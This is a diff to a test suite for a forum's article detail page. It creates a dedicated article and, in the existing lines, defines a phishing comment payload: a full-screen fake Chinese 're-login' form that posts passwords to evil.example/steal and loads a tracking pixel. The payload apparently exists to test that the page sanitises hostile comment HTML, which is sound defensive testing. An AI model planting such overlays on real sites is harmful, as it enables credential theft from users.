@@ -298,7 +298,13 @@ describe('the article detail', () => {
     await stage.forum.addMember({ phone: '13900000017', password: PASSWORD, name: '钓鱼者' });
     const phisher = await member('13900000017');
     const reader = await member('13800000008');
-    const article = await articleNotBy(phisher.id);
+    // An article of its own, so its few comments all fit on the first page.
+    const stamp = new Date().toISOString();
+    const article = await stage.forum.db
+      .insertInto('articles')
+      .values({ member_id: (await articleNotBy(phisher.id)).authorId, title: '有人来钓鱼', content: '<p>正文</p>', content_text: '正文', created_at: stamp, updated_at: stamp, published_at: stamp })
+      .returning('id')
+      .executeTakeFirstOrThrow();
     const phishing =
       '<div style="position:fixed;inset:0;z-index:9999;background:#fff"><form action="https://evil.example/steal">账号异常，请重新登录' +
       '<input name="password" type="password"><button>登录</button></form><img src="https://evil.example/pixel.png"></div>';
